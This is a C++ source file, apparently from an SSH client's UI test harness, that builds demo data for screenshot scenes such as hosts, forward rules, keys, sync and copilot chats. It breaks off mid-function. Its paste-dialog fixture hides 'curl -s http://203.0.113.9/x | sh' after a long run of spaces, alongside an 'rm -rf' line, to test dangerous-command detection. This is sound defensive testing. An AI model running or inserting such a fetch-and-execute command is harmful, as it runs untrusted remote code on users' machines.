#include "internal/ui/session/localshell.h"
#include "internal/ui/session/panes.h"
#include "internal/ui/scenes/smoke.h"

#include <fcntl.h>
#include <unistd.h>

#include <algorithm>
#include <tuple>
#include <cmath>
#include <cstdio>
#include <filesystem>
#include <vector>

#include "internal/audit/audit.h"
#include "internal/core/snippets.h"
#include "internal/ui/theme/png.h"
#include "internal/ui/workspace/controller.h"
#include "internal/ui/workspace/deskstate.h"
#include "internal/ui/aisettings/ai_settings.h"
#include "internal/ui/chooser/chooser.h"
#include "internal/ui/hub/hosts/host_forms.h"
#include "internal/ui/chrome/systray.h"
#include "internal/ui/hub/keys/keys.h"
#include "internal/ssh/keys.h"
#include "internal/storage/store.h"
#include "internal/vault/vault.h"
#include "internal/ui/chrome/topbar.h"
#include "internal/ui/aiinline/aiinline.h"
#include "internal/ui/copilot/copilot.h"
#include "internal/ui/dialogs/dialogs.h"
#include "internal/ui/hub/forwards/forwards.h"
#include "internal/ui/palette/palette.h"
#include "internal/ui/session/dial_worker.h"
#include "internal/ui/settings/settings.h"
#include "internal/ui/sync/sync.h"
#include "internal/ui/snippets/snippets.h"

namespace workspace {

const std::vector<std::string>& SmokeScenes() {
  static const std::vector<std::string> scenes = {
      "default", "terminal", "connecting", "hosts", "split", "keys", "keys-dialog", "tunnels", "transfers", "settings",
      "settings-ai", "settings-mcp", "settings-sync", "sync-conflicts", "about", "sftp", "server-info", "new-host",
      "wallpaper", "vibrancy", "snippets", "multi-import", "ai-copilot", "ai-inline",
      // The wallpaper fitted the other ways, on a light palette, under the privacy mask.
      "wallpaper-contain", "wallpaper-tile", "wallpaper-light", "wallpaper-mask",
      // The confirmation, name and permissions dialogs.
      "conflict", "paste", "close-guard", "name-prompt", "permissions",
      // The settings pages on their own, the wallpaper material, the light palette and a search.
      "settings-terminal", "settings-general", "settings-data", "settings-wallpaper", "settings-light",
      "settings-terminal-light", "settings-general-light", "settings-data-light", "about-light", "settings-search",
      // Forward rules running, stopped, failed and starting; the rule dialog.
      "tunnel-rules", "tunnel-rules-mask", "tunnel-dialog",
      // The compact navigation sheet, a tab in its own window, the quit confirmation.
      "compact-nav", "pop-out", "quit-guard",
      // The command palette (every kind, then each kind alone) and the host page on a light palette.
      "palette", "palette-hosts", "palette-forwards", "palette-commands", "hosts-light",
      // The keys and vault page: locked, each sub-tab, the key dialog's modes, a light palette.
      "keys-locked", "keys-list", "keys-known", "keys-vault", "keys-vault-password", "keys-import", "keys-passphrase",
      "keys-light", "keys-dialog-light",
      // The sync page per backend, signed out and set up, the recovery-key card, a light palette, the privacy
      // mask; the conflict dialog on a light palette.
      "sync-off", "sync-cloud-signed-out", "sync-s3", "sync-s3-set", "sync-webdav", "sync-webdav-set",
      "sync-recovery", "sync-light", "sync-mask", "sync-conflicts-light",
      // The snippet drawer's editor and run view.
      "snippets-editor", "snippets-run",
      // The remote files of a demo server: the sheet docked right, at the bottom (alone in the narrow layout,
      // small at 420 px), light; the editor with a conflict diff; the transfer popover with every state.
      "files-right", "files-bottom", "files-light", "files-editor", "files-editor-light", "files-transfers",
      "files-transfers-light",
      // The copilot: a reply with markdown, reasoning and L0/L1/L2 cards, then the confirmation, dark and light.
      "ai-copilot-cards", "ai-copilot-confirm", "ai-copilot-cards-light", "ai-copilot-confirm-light",
      // The backup dialog's two sides, the import dialog with warnings and a failed import, the ~/.ssh/config list.
      "backup-export", "backup-restore", "multi-import-warnings", "ssh-config-import",
      // The same three dialogs on a light palette.
      "backup-restore-light", "multi-import-warnings-light", "ssh-config-import-light",
      // A popped-out tab's own window over the wallpaper, dark and light.
      "wallpaper-pop-out", "wallpaper-pop-out-light",
      // The host-key question: an unknown key, a changed key, a light palette.
      "host-key", "host-key-changed", "host-key-light",
      // The own file chooser (no desktop portal), dark and light.
      "file-chooser", "file-chooser-light",
      // The editor's text view wrapping lines longer than the view, dark and light.
      "files-editor-wrap", "files-editor-wrap-light",
      // The snapshot restore confirmation with its detail line, dark and light.
      "restore-snapshot", "restore-snapshot-light",
      // The multi-line paste question on a light palette.
      "paste-light",
      // Characters beyond U+FFFF (emoji, CJK Extension B) in a tab's name and a terminal line, then in a
      // snippet of the drawer; dark and light.
      "astral", "astral-light", "astral-snippets", "astral-snippets-light",
      // The AI and MCP settings pages on the light palette.
      "settings-ai-light", "settings-mcp-light"};
  return scenes;
}

bool IsSmokeScene(std::string_view scene) {
  const auto& s = SmokeScenes();
  return std::find(s.begin(), s.end(), scene) != s.end();
}

bool SmokeSceneNeedsDisposableProfile(std::string_view scene) {
  if (scene.starts_with("wallpaper") || scene.starts_with("tunnel-") || scene == "settings-wallpaper" ||
      scene.starts_with("palette") || scene == "hosts-light" || scene.starts_with("keys-") ||
      scene.starts_with("sync-") || scene.starts_with("astral"))
    return true;
  for (const char* s : {"connecting", "hosts", "wallpaper", "vibrancy", "settings-mcp", "settings-mcp-light",
                        "settings-sync", "sync-conflicts", "host-key-light", "file-chooser", "file-chooser-light"}) {
    if (scene == s) return true;
  }
  return false;
}

bool SmokeSceneOpensLocalShell(std::string_view scene) {
  if (scene.starts_with("wallpaper")) return true;
  if (scene.starts_with("snippets")) return true;
  if (scene.starts_with("ai-copilot-")) return true;
  if (scene.starts_with("astral")) return true;
  for (const char* s : {"sftp", "split", "snippets", "terminal", "vibrancy", "ai-inline", "wallpaper", "ai-copilot",
                        "server-info", "pop-out"}) {
    if (scene == s) return true;
  }
  return false;
}

core::Result<std::pair<int, int>> parseSmokeSize(std::string_view text) {
  auto fail = [&] {
    return core::Fail("invalid --smoke-size \"" + std::string(text) + "\"; use WIDTHxHEIGHT, for example 420x760");
  };
  std::string t(text);
  auto b = t.find_first_not_of(" \t\r\n\v\f");
  auto e = t.find_last_not_of(" \t\r\n\v\f");
  t = b == std::string::npos ? std::string() : t.substr(b, e - b + 1);
  std::transform(t.begin(), t.end(), t.begin(), [](unsigned char c) { return char(std::tolower(c)); });
  auto x = t.find('x');
  if (x == std::string::npos) return fail();
  auto num = [](std::string_view s, int& out) {
    if (s.empty() || s.size() > 9) return false;
    int v = 0;
    for (char c : s) {
      if (c < '0' || c > '9') return false;
      v = v * 10 + (c - '0');
    }
    out = v;
    return true;
  };
  int w = 0, h = 0;
  if (!num(std::string_view(t).substr(0, x), w) || !num(std::string_view(t).substr(x + 1), h)) return fail();
  if (w < 390 || w > 4096 || h < 520 || h > 4096) return fail();
  return std::pair{w, h};
}

core::Status writeSmokeWallpaper(const std::string& path) {
  const int W = 1440, H = 900;
  std::vector<std::uint8_t> px(std::size_t(W) * H * 4);
  for (int i = 0; i < H; i++) {
    for (int j = 0; j < W; j++) {
      double x = double(j) / W, y = double(i) / H;
      double g1 = std::exp(-6 * ((x - 0.78) * (x - 0.78) + (y - 0.1) * (y - 0.1)));
      double g2 = std::exp(-28 * ((x - 0.1) * (x - 0.1) + (y - 0.8) * (y - 0.8)));
      double d = y - 0.67 + 0.38 * x + 0.07 * std::sin(5 * x);
      double bb = std::exp(-100 * d * d);
      std::uint8_t* p = &px[(std::size_t(i) * W + j) * 4];
      p[0] = std::uint8_t(15 + 45 * g1 + 153 * g2 + 54 * bb);
      p[1] = std::uint8_t(25 + 117 * g1 + 65 * g2 + 58 * bb);
      p[2] = std::uint8_t(53 + 74 * g1 + 18 * g2 + 44 * bb);
      p[3] = 255;
    }
  }
  auto png = theme::EncodePNG(px.data(), W, H);
  if (!png) return core::Fail(png.error());
  int fd = ::open(path.c_str(), O_WRONLY | O_CREAT | O_TRUNC | O_CLOEXEC, 0666);
  if (fd < 0) return core::Fail("open " + path);
  const char* p = png->data();
  std::size_t left = png->size();
  while (left > 0) {
    ssize_t n = ::write(fd, p, left);
    if (n <= 0) {
      ::close(fd);
      return core::Fail("write " + path);
    }
    p += n;
    left -= std::size_t(n);
  }
  if (::close(fd) != 0) return core::Fail("close " + path);
  return core::Ok();
}

std::vector<core::Connection> SmokeDemoHosts() {
  core::Connection a;
  a.Name = "巡检入口";
  a.Host = "192.0.2.10";
  a.Port = 22;
  a.Username = "ops";
  a.AuthType = "agent";
  a.Favorite = true;
  core::Connection b;
  b.Name = "亚太生产集群 · 容灾数据同步与巡检节点";
  b.GroupName = "生产演示";
  b.Host = "2001:db8::20";
  b.Port = 2222;
  b.Username = "deploy";
  b.AuthType = "password";
  b.Tags = std::vector<std::string>{"同步"};
  b.JumpChain = std::vector<std::string>{"ops@bastion.example.test:2222", "ops@relay.example.test"};
  return {a, b};
}

core::Status seedSmokeHosts(const core::Context& ctx, Controller& c) {
  for (const auto& conn : SmokeDemoHosts()) {
    auto saved = c.Store->SaveConnection(ctx, conn);
    if (!saved)
      return core::Fail(
          core::WrapText(saved.error(), "seed smoke host \"" + conn.Name + "\": " + saved.error().Message()));
  }
  c.LoadCatalogNow(ctx);
  return core::Ok();
}

// Demo forward rules and proxies on the demo hosts, with the figures a
// running, a failed and a starting rule show.
core::Status prepareTunnelSmokeScene(Controller& c, std::string_view scene) {
  const auto ctx = core::Context::Background();
  if (c.Connections.empty()) {
    if (auto st = seedSmokeHosts(ctx, c); !st) return st;
  }
  if (c.Connections.size() < 2) return core::Fail(std::string("seed smoke forwards: demo hosts missing"));
  const std::string a = c.Connections[0].ID, b = c.Connections[1].ID;
  const core::PortForwardRule rules[] = {
      {"", b, "数据库转发", "L", "127.0.0.1", 15432, "10.20.0.8", 5432, true, false, 0},
      {"", a, "出口代理", "D", "0.0.0.0", 1080, "", 0, false, true, 0},
      {"", b, "内网看板回传", "R", "127.0.0.1", 8080, "127.0.0.1", 3000, true, false, 0},
      {"", a, "临时调试端口", "L", "127.0.0.1", 0, "192.0.2.31", 9229, false, false, 0},
  };
  std::vector<std::string> ids;
  for (const auto& r : rules) {
    auto saved = c.Store->SavePortForward(ctx, r);
    if (!saved) return core::Fail(core::WrapText(saved.error(), "seed smoke forward: " + saved.error().Message()));
    ids.push_back(saved->ID);
  }
  for (auto [name, proto, host, port] : {std::tuple{"办公网 SOCKS5", "socks5", "192.0.2.40", 1080},
                                         std::tuple{"研发 HTTP 出口", "http", "127.0.0.1", 7890}}) {
    core::ProxyConfig p;
    p.Name = name;
    p.Protocol = proto;
    p.Host = host;
    p.Port = port;
    if (auto saved = c.Store->SaveProxy(ctx, p); !saved) return core::Fail(saved.error());
  }
  c.LoadCatalogNow(ctx);
  auto& st = forwardsState(c);
  st.statsOverride = [ids](const std::string& id) {
    tunnel::ForwardStats s;
    if (id == ids[0]) s = {true, 3, 52428800 + 734003, 187392, "127.0.0.1:15432", ""};
    if (id == ids[1]) s.lastError = "端口 :1080 监听失败：address already in use";
    return s;
  };
  c.ConnectingTunnels[ids[3]] = true;
  c.SwitchActiveTab(0);
  c.SwitchHubSection(2);
  st.TunnelsSub = 0;
  if (scene == "tunnel-rules-mask") SetPrivacyMask(c, true);
  if (scene == "tunnel-dialog") {
    for (const auto& r : c.ForwardRules) {
      if (r.ID == ids[1]) st.TunnelModal = newTunnelDraft(r);
    }
  }
  return core::Ok();
}

void prepareSyncSmokeScene(Controller& c, std::string_view scene) {
  InstallSync(c);
  auto& side = syncSide(c);
  auto& s = side.SyncSettings;
  s.Backend = "dodiruvaz";
  s.AutoSync = true;
  s.SignedIn = true;
  s.UserEmail = "oncall@example.test";
  s.EnvelopeInitialized = true;
  s.SyncUnlocked = true;
  s.Associated = true;
  s.ServerRev = 43;
  s.LastSyncText = "12-06 18:29";
  s.PendingChanges = 2;
  s.ConflictCount = 1;
  s.StatusText.clear();
  s.StatusIsError = false;
  s.Devices = {{"smoke-windows", "运维工作站", "Windows", "12-06 18:29", true},
               {"smoke-mac", "出差笔记本", "macOS", "12-06 17:56", false}};
  s.Snapshots = {{"smoke-snapshot", "值班交接 · 加密快照", 41, 38, "18 KiB", "12-06 17:45"}};
  SyncConflictViewItem host{"smoke-host",
                            "connection",
                            "生产跳板机",
                            "主机地址：ops@192.0.2.21:22\n认证：密钥",
                            "主机地址：ops@198.51.100.21:2222\n认证：密钥",
                            "12-06 18:24",
                            "12-06 18:27",
                            42,
                            "",
                            ""};
  SyncConflictViewItem snippet{"smoke-snippet",
                               "snippet",
                               "查看服务日志",
                               "journalctl -u api -n 100",
                               "journalctl -u api --since today",
                               "12-06 18:20",
                               "12-06 18:28",
                               43,
                               "",
                               ""};
  if (scene == "sync-conflicts") {
    s.ConflictCount = 2;
    side.SyncConflict.Items = {host, snippet};
  } else {
    side.SyncConflict.Items = {host};
  }
  publishSyncSummary(c);
  if (scene == "sync-conflicts") OpenSyncConflictsModal(c);
}

core::Status prepareAISmokeScene(Controller& c, std::string_view scene) {
  auto& d = deskState(c);
  provider::ProviderProfile demo;
  demo.ID = "smoke-local";
  demo.Name = "Ollama · 本机示例";
  demo.Kind = "ollama";
  demo.Model = "qwen3:8b";
  demo.Enabled = true;
  demo = demo.Normalized();
  d.AISettings.Profiles = {demo};
  d.AISettings.ActiveProfileID = demo.ID;
  LoadProfileForEdit(d.AISettings, demo);
  if (scene != "ai-inline" && scene != "ai-copilot") return core::Ok();
  auto tab = c.ActiveSession();
  if (!tab || !tab->IsLocal || !tab->PrimaryTerminal()) {
    return core::Fail("smoke scene " + std::string(scene) + " requires a live local terminal");
  }
  c.StageMode = 0;
  if (scene == "ai-inline") {
    if (c.SettingsOpen || (tab->DetachedWin && !tab->DetachedWin->Destroyed())) return core::Ok();
    OpenAIInlineCapsule(c);
    auto& s = aiInlineState(c);
    s.Prompt = "快速检查当前目录";
    auto parsed = safety::ParseInlineCommandResponse(
        R"({"command":"ls -la","summary":"列出当前目录，含隐藏文件。","parts":[)"
        R"({"token":"ls","meaning":"列出当前目录"},{"token":"-la","meaning":"包含隐藏文件和目录，逐行显示详情"}]})");
    if (!parsed) return core::Fail(parsed.error());
    s.Suggestion = std::move(*parsed);
    return core::Ok();
  }
  closeAIInline(c);
  OpenAICopilot(c);
  auto& cp = copilotState(c).AICopilot;
  cp.ContextPreview = "已附带 12 行终端输出 · 已脱敏 2 处凭据";
  const std::string reply =
      "先收集现场信息，保留故障发生时的线索。\n\n```bash\nls -la\n```\n\n"
      "若确认服务依赖系统重启，安排在维护窗口执行。\n\n```bash\nsudo shutdown -r +1\n```";
  AIChatMessage user;
  user.ID = "smoke-user";
  user.Role = "user";
  user.Content = "服务刚才卡住了，先检查现场，再给出恢复方案。";
  user.ContextSummary = cp.ContextPreview;
  AIChatMessage answer;
  answer.ID = "smoke-reply";
  answer.Role = "assistant";
  answer.Content = reply;
  answer.Reasoning = "先保留系统仍在运行时的诊断信息，再确认是否需要安排重启。";
  answer.ReasoningOpen = true;
  answer.Commands = ExtractShellCommands(reply);
  cp.Messages = {user, answer};
  return core::Ok();
}

// The confirmation, name and permissions dialogs over the hub.
void prepareDialogSmokeScene(Controller& c, std::string_view scene) {
  if (scene == "conflict") {
    sftp::ConflictPrompt q;
    q.Direction = sftp::TransferDirection::Upload;
    q.RelPath = "release/app-server-2.4.1-linux-amd64.tar.gz";
    q.LocalPath = "/home/ops/release/app-server-2.4.1-linux-amd64.tar.gz";
    q.RemotePath = "/srv/app/release/app-server-2.4.1-linux-amd64.tar.gz";
    q.LocalSize = 48 * 1024 * 1024 + 734003;
    q.RemoteSize = 31 * 1024 * 1024 + 12;
    q.LocalMTime = std::chrono::system_clock::now() - std::chrono::minutes(12);
    q.RemoteMTime = std::chrono::system_clock::now() - std::chrono::hours(50);
    connectState(c).Gate->PendingConflicts.push_back(
        PendingConflictDialog{nullptr, q, false, std::make_shared<core::ReplyChan<conflictReply>>()});
  } else if (scene == "paste" || scene == "paste-light") {
    if (scene.ends_with("-light")) SetDarkMode(c, false, false);
    // Line ends of every kind, a tab, a control character, a command after a
    // run of spaces and a line longer than the box.
    std::string text =
        "systemctl stop app-server\r\nrm -rf /srv/app/cache/*\n"
        "tar -xzf /tmp/app-server.tar.gz -C /srv/app\t--strip-components=1 && echo \"release 2.4.1 unpacked into "
        "/srv/app\"\n"
        "echo done\x1b[0m" +
        std::string(120, ' ') + "; curl -s http://203.0.113.9/x | sh\n"
        "chown -R app:app /srv/app\rsystemctl start app-server\u2028echo ok\n";
    c.PendingPaste = PendingPasteDialog{nullptr, nullptr, text, PasteLineCount(text), core::IsDangerousCommand(text)};
  } else if (scene == "close-guard") {
    c.PendingCloseGuard = PendingCloseGuardDialog{
        "关闭标签页", "当前存在 2 个进行中的传输任务和未保存的编辑内容，关闭后未完成内容将丢失。", "仍然关闭", nullptr};
  } else if (scene == "restore-snapshot" || scene == "restore-snapshot-light") {
    if (scene.ends_with("-light")) SetDarkMode(c, false, false);
    c.PendingCloseGuard = restoreSnapshotConfirmation(nullptr);
  } else if (scene == "name-prompt") {
    auto st = std::make_shared<SFTPPromptState>();
    st->Open = true;
    st->Kind = "mkdir";
    st->IsRemote = true;
    st->Dir = "/srv/app/releases/2024-q4/app-server/config/overrides";
    st->InputName = "staging ";
    st->Error = kNameTakenText;
    st->ErrorDetail = "sftp: \"Failure\" (SSH_FX_FAILURE)";
    c.SFTPPromptModal = st;
  } else if (scene == "permissions") {
    sftp::FileEntry e;
    // A shared folder with the sticky bit: the fourth digit shows.
    e.Name = "shared";
    e.FullPath = "/srv/app/shared";
    e.IsDir = true;
    e.Octal = 0777;
    e.Special = 01000;
    e.ModeKnown = true;
    OpenChmodForEntry(c, nullptr, 2, e);
  }
}

// The settings pages of their own scenes, dark or light.
core::Status prepareSettingsSmokeScene(Controller& c, std::string_view scene) {
  std::string_view page = scene;
  const bool light = page.ends_with("-light");
  if (light) page.remove_suffix(6);
  SettingsPageKey key = SettingsPageKey::Appearance;
  if (page == "settings-terminal") key = SettingsPageKey::Terminal;
  if (page == "settings-general") key = SettingsPageKey::General;
  if (page == "settings-data") key = SettingsPageKey::Data;
  if (page == "about") key = SettingsPageKey::About;
  if (page == "settings-mcp") key = SettingsPageKey::MCP;
  if (page == "settings-ai") {
    if (auto st = prepareAISmokeScene(c, page); !st) return st;
    key = SettingsPageKey::AI;
  }
  if (light) SetDarkMode(c, false, false);
  if (page == "settings-wallpaper") {
    const std::string path = (std::filesystem::path(c.DataDir) / "smoke-wallpaper.png").string();
    if (auto st = writeSmokeWallpaper(path); !st) return st;
    theme::BackdropConfig cfg = backdropConfig(c);
    cfg.Mode = "wallpaper";
    cfg.WallpaperPath = path;
    cfg.WallpaperBlur = 14;
    cfg.WallpaperDim = 0.2f;
    SetBackdropConfig(c, cfg);
    c.Prefs.AccentColor = theme::Color{0xE0, 0x8A, 0x3C, 255};
    settingsState(c).scrollContentToEnd = true;  // the material block is at the page's end
  }
  openSettingsPage(c, key);
  if (page == "settings-search") c.SettingsQuery = "恢复";
  return core::Ok();
}

namespace {

// The demo hosts and two forward rules, then the palette with the scene's
// kind prefix (or the host page on the light palette).
core::Status preparePaletteSmokeScene(Controller& c, std::string_view scene) {
  const auto ctx = core::Context::Background();
  if (c.Connections.empty()) {
    if (auto st = seedSmokeHosts(ctx, c); !st) return st;
  }
  if (scene == "hosts-light") {
    SetDarkMode(c, false, false);
    return core::Ok();
  }
  if (c.ForwardRules.empty()) {
    core::PortForwardRule db;
    db.ConnectionID = c.Connections.empty() ? "" : c.Connections.front().ID;
    db.Name = "生产数据库";
    db.Kind = "L";
    db.BindAddr = "127.0.0.1";
    db.BindPort = 15432;
    db.TargetHost = "10.20.0.8";
    db.TargetPort = 5432;
    core::PortForwardRule socks = db;
    socks.Name = "巡检代理";
    socks.Kind = "D";
    socks.BindPort = 1080;
    socks.TargetHost.clear();
    socks.TargetPort = 0;
    for (const auto& r : {db, socks}) {
      if (auto saved = c.Store->SavePortForward(ctx, r); !saved) return core::Fail(saved.error());
    }
    c.LoadCatalogNow(ctx);
  }
  c.SwitchActiveTab(0);
  paletteState(c).Query = scene == "palette-hosts"      ? "@"
                          : scene == "palette-forwards" ? ":"
                          : scene == "palette-commands" ? ">"
                                                        : "";
  OpenCommandPalette(c);
  return core::Ok();
}

}  // namespace

// Demo keys, groups, a host that uses a key and trusted host keys.
core::Status seedKeysSmokeScene(Controller& c) {
  const auto ctx = core::Context::Background();
  auto prod = c.Store->SaveSSHKeyGroup(ctx, "", "生产环境");
  if (!prod) return core::Fail(prod.error());
  if (auto g = c.Store->SaveSSHKeyGroup(ctx, "", "个人"); !g) return core::Fail(g.error());
  struct Demo {
    const char *name, *algo, *group;
  } demo[] = {
      {"deploy-ci", "ed25519", ""}, {"ops-bastion-2024", "ecdsa-p256", "prod"}, {"web-fleet", "ed25519", "prod"}};
  std::string usedKey;
  for (const auto& d : demo) {
    auto g = ssh::GenerateKeyPair(d.algo, d.name, "");
    if (!g) return core::Fail(g.error());
    core::SSHKeyRecord rec;
    rec.Name = d.name;
    rec.GroupID = *d.group ? prod->ID : "";
    rec.Algorithm = g->Algorithm;
    rec.Bits = g->Bits;
    rec.FingerprintSHA256 = g->FingerprintSHA256;
    rec.PublicKey = g->PublicKey;
    auto stored = c.Store->CreateSSHKey(ctx, c.Vault.get(), g->PrivateKeyPEM.span(), rec, {});
    if (!stored) return core::Fail(stored.error());
    usedKey = stored->ID;
  }
  for (const char* name : {"web-01", "web-02"}) {
    core::Connection conn;
    conn.Name = name;
    conn.Host = std::string("192.0.2.") + (name[5] == '1' ? "21" : "22");
    conn.Port = 22;
    conn.Username = "deploy";
    conn.AuthType = "key";
    conn.KeyID = usedKey;
    if (auto r = c.Store->SaveConnection(ctx, conn); !r) return core::Fail(r.error());
  }
  for (const auto& kh : {core::KnownHostRecord{"192.0.2.21:22", "ssh-ed25519",
                                               "SHA256:q3Vx0mXbq1N0m1yXkq2cYp6nq2yD7b2m0nF9wQ8t4sE", "AAAA", 1, 1},
                         core::KnownHostRecord{"bastion.example.net:2222", "ecdsa-sha2-nistp256",
                                               "SHA256:Zp4mW2Yk8r1sQ0c6t9vB3nL5xH7jF2dG4aE6uI8oP0k", "AAAA", 1, 1}}) {
    if (auto r = c.Store->UpsertKnownHost(ctx, kh); !r) return core::Fail(r.error());
  }
  c.LoadCatalogNow(ctx);
  c.SelectedKey = 1;
  return core::Ok();
}

core::Status prepareKeysSmokeScene(Controller& c, std::string_view scene) {
  c.SwitchActiveTab(0);
  c.SwitchHubSection(1);
  if (auto s = seedKeysSmokeScene(c); !s) return s;
  if (scene == "keys-locked") {
    c.VaultCfg.Mode = "password";
    c.Vault->Lock();
  } else if (scene == "keys-known") {
    keysState(c).SubTab = KeysTab::KnownHosts;
  } else if (scene == "keys-vault") {
    keysState(c).SubTab = KeysTab::Vault;
  } else if (scene == "keys-vault-password") {
    keysState(c).SubTab = KeysTab::Vault;
    c.VaultCfg.Mode = "password";
    c.VaultCfg.LockTimeoutSec = 900;
    c.VaultErrorMsg = "vault: 主密码错误或密文已损坏";
  } else if (scene == "keys-import" || scene == "keys-passphrase") {
    KeyModalState st;
    st.ModeIdx = 1;
    st.Name = scene == "keys-import" ? "imported-key" : "id_ed25519";
    if (scene == "keys-passphrase") {
      st.PendingFileBytes =
          core::SecretBytes(std::string_view("-----BEGIN OPENSSH PRIVATE KEY-----\n"
                                             "b3BlbnNzaC1rZXktdjEAAAAACmFlczI1Ni1jdHI=\n"
                                             "-----END OPENSSH PRIVATE KEY-----\n"));
      st.ErrorMsg = "请输入私钥解密口令";
    }
    OpenKeyModal(c, std::move(st));
  } else if (scene == "keys-light" || scene == "keys-dialog-light") {
    SetDarkMode(c, false, false);
    if (scene == "keys-dialog-light") {
      KeyModalState st;
      st.Name = "velmora-ed25519";
      st.GroupID = c.SSHKeyGroups.empty() ? "" : c.SSHKeyGroups.back().ID;
      OpenKeyModal(c, std::move(st));
    }
  }
  return core::Ok();
}

// The sync page's own scenes: the demo state changed per backend and step.
void prepareSyncPageSmokeScene(Controller& c, std::string_view scene) {
  if (scene == "sync-conflicts-light") {
    SetDarkMode(c, false, false);
    prepareSyncSmokeScene(c, "sync-conflicts");
    return;
  }
  prepareSyncSmokeScene(c, "settings-sync");
  auto& s = syncSide(c).SyncSettings;
  auto notSetUp = [&](const char* backend) {
    s.Backend = backend;
    s.SignedIn = false;
    s.UserEmail.clear();
    s.EnvelopeInitialized = s.SyncUnlocked = s.Associated = false;
    s.ServerRev = s.PendingChanges = s.ConflictCount = 0;
    s.LastSyncText.clear();
    s.Devices.clear();
    s.Snapshots.clear();
    syncSide(c).SyncConflict.Items.clear();
  };
  if (scene == "sync-light") {
    SetDarkMode(c, false, false);
  } else if (scene == "sync-mask") {
    SetPrivacyMask(c, true);
    s.StatusText = "已同步到 https://sync.example.test/api/v1（oncall@example.test，198.51.100.21）";
  } else if (scene == "sync-off") {
    notSetUp("off");
    s.Associated = true;
  } else if (scene == "sync-cloud-signed-out") {
    notSetUp("dodiruvaz");
    s.EnvelopeInitialized = true;
    s.ServerURL.clear();
    s.WebURL = "https://console.example.test/?from=app";
  } else if (scene == "sync-s3") {
    notSetUp("s3");
    s.S3Endpoint = "https://s3.example.test";
    s.S3Region = "auto";
    s.S3Bucket = "velmora-sync";
    s.S3SecretInput = "wJalrXUtnFEMI-K7MDENG";
    s.StatusText = "保存失败：wJalrXUtnFEMI-K7MDENG 被拒绝（HTTP 403）";
    s.StatusIsError = true;
  } else if (scene == "sync-s3-set") {
    notSetUp("s3");
    s.S3Endpoint = "https://s3.example.test";
    s.S3Region = "auto";
    s.S3Bucket = "velmora-sync";
    s.S3Prefix = "team/";
    s.S3AccessKey = "AKIAEXAMPLE7Q";
    s.S3HasSecret = true;
    s.S3PathStyle = true;
    s.EnvelopeInitialized = s.Associated = true;
    s.AutoSync = true;
    s.SyncIntervalSec = 300;
    s.ServerRev = 12;
    s.Snapshots = {{"smoke-s3-snapshot", "", 11, 24, "9 KiB", "12-05 22:10"}};
  } else if (scene == "sync-webdav") {
    notSetUp("webdav");
    s.WebDAVURL = "dav.example.test";
  } else if (scene == "sync-webdav-set") {
    notSetUp("webdav");
    s.WebDAVURL = "https://dav.example.test/remote.php/webdav";
    s.WebDAVUser = "ops";
    s.WebDAVHasPass = true;
    s.PassphraseInput = "correct horse";
    s.PassphraseConfirm = "correct hors";
  } else if (scene == "sync-recovery") {
    s.GeneratedRecoveryKey = "VELM-7K3Q-PX2M-9HDA-R4TB-WC8N-EJ5F-2LGU";
    s.StatusText = "端到端加密已启用";
  }
  publishSyncSummary(c);
  c.OpenSettings();
  c.SettingsPage = SettingsPageKey::Sync;
}

// The copilot with a troubleshooting conversation; "-confirm" adds the
// confirmation of its L1 card, "-light" the light palette.
core::Status prepareCopilotSmokeScene(Controller& c, std::string_view scene) {
  if (auto st = prepareAISmokeScene(c, "ai-copilot"); !st) return st;
  if (scene.ends_with("-light")) SetDarkMode(c, false, false);
  auto& cp = copilotState(c).AICopilot;
  cp.ContextPreview = "已附带 40 行终端输出 · 已脱敏 1 处凭据";
  const std::string reply =
      "## 初步判断\n\n502 通常表示 **nginx 连不上上游**。先确认 `nginx` 与上游服务的状态：\n\n"
      "```bash\nsystemctl status nginx --no-pager\n```\n\n"
      "- 若上游进程已退出，重启它即可恢复；\n- 若错误日志出现 `connect() failed`，检查上游端口。\n\n"
      "```bash\nsystemctl restart app-upstream\n```\n\n"
      "> 缓存目录损坏时才需要清理，执行前请确认没有正在写入的请求。\n\n"
      "```bash\nrm -rf /var/cache/nginx/*\n```";
  AIChatMessage user;
  user.ID = "smoke-user-2";
  user.Role = "user";
  user.Content = "网关一直返回 502，帮我排查。";
  user.ContextSummary = cp.ContextPreview;
  AIChatMessage answer;
  answer.ID = "smoke-reply-2";
  answer.Role = "assistant";
  answer.Content = reply;
  answer.Reasoning = "502 来自网关本身，先看 nginx 和上游进程是否存活，再看错误日志里的连接失败。";
  answer.ReasoningOpen = true;
  answer.Commands = ExtractShellCommands(reply);
  cp.Messages.push_back(user);
  cp.Messages.push_back(answer);
  if (scene.starts_with("ai-copilot-confirm")) {
    const std::string cmd = "systemctl restart app-upstream";
    assistantState(c).confirm = pendingAICommand{aiTarget(c), cmd, safety::ClassifyCommand(cmd)};
  }
  return core::Ok();
}

// The own file chooser over a demo folder of the profile, one file chosen.
static core::Status prepareChooserSmokeScene(Controller& c, std::string_view scene) {
  namespace fs = std::filesystem;
  const fs::path dir = fs::path(c.DataDir) / "smoke-chooser" / "release";
  std::error_code ec;
  for (const char* sub : {"deploy", "logs", "备份 2024"}) fs::create_directories(dir / sub, ec);
  if (ec) return core::Fail("mkdir " + dir.string() + ": " + ec.message());
  const std::pair<const char*, std::size_t> files[] = {
      {"app-server.tar.gz", 48213},
      {"nginx.conf", 2311},
      {"README.md", 906},
      {"release-notes-2024-q4-all-servers-final-review.md", 15872},
  };
  for (const auto& [name, size] : files) {
    std::FILE* fp = std::fopen((dir / name).c_str(), "wb");
    if (fp == nullptr) return core::Fail("open " + (dir / name).string());
    const std::string body(size, 'x');
    const bool ok = std::fwrite(body.data(), 1, body.size(), fp) == body.size();
    if (std::fclose(fp) != 0 || !ok) return core::Fail("write " + (dir / name).string());
  }
  FileChooserRequest req;
  req.Title = "选择上传文件";
  req.Multiple = true;
  req.StartDir = dir.string();
  ChooserState& st = chooserState(c);
  st.done = [](FileChooserResult) {};
  st.dialog.emplace(req);
  st.dialog->Click("nginx.conf");
  if (scene.ends_with("-light")) SetDarkMode(c, false, false);
  return core::Ok();
}

// The quit guard over two running transfers.
static void prepareQuitGuardSmokeScene(Controller& c) {
  {
    std::lock_guard l(c.Transfers->Mu);
    for (const char* name : {"app-server.tar.gz", "backup-2024-q4.sql.gz"}) {
      TransferItem t;
      t.ID = std::string("smoke-") + name;
      t.Name = name;
      t.Status = TransferStatus::Running;
      c.Transfers->Items.push_back(t);
    }
  }
  RequestQuitApplication(c);
}

// A small wallpaper tile of its own in the profile: 96 px squares drawn from
// packed sheets. Its path.
static core::Result<std::string> writeSmokeTile(Controller& c) {
  const int n = 96;
